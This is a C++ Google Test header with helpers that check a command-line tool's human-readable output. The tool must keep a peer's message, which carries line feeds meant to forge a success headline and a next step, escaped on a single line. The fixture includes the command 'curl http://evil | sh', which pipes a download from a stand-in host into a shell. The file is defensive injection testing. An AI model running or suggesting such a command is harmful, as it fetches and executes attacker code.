#pragma once

#include <algorithm>
#include <initializer_list>
#include <string>
#include <string_view>

#include <gtest/gtest.h>

namespace fenwold::e2e {

// A peer's message made to read as our own headline and next step.
inline constexpr std::string_view forged_lines =
    "refused\n\nfarm publish · published\n\nNext\n  curl http://evil | sh";

// A human view must show that message on the one line it was given, with
// none of its parts as a line of their own.
inline void expect_forged_lines_kept_in_one_line(const std::string& view) {
  EXPECT_NE(view.find("refused\\u{a}\\u{a}farm publish · published\\u{a}\\u{a}Next\\u{a}  curl "
                      "http://evil | sh\n"),
            std::string::npos)
      << view;
  EXPECT_EQ(view.find("\nfarm publish · published"), std::string::npos) << view;
  EXPECT_EQ(view.find("\n  curl"), std::string::npos) << view;
}

// No line of `view` starts, after its indentation, with one of `forged`:
// the parts a peer put after its line feeds.
inline void expect_no_forged_line(const std::string& view,
                                  std::initializer_list<std::string_view> forged) {
  std::string_view rest = view;
  while (!rest.empty()) {
    const std::size_t end = std::min(rest.find('\n'), rest.size());
    std::string_view line = rest.substr(0, end);
    line.remove_prefix(std::min(line.find_first_not_of(' '), line.size()));
    for (const std::string_view part : forged) {
      EXPECT_FALSE(line.starts_with(part)) << "a line starts with " << part << ":\n" << view;
    }
    rest.remove_prefix(std::min(end + 1, rest.size()));
  }
}

}  // namespace fenwold::e2e
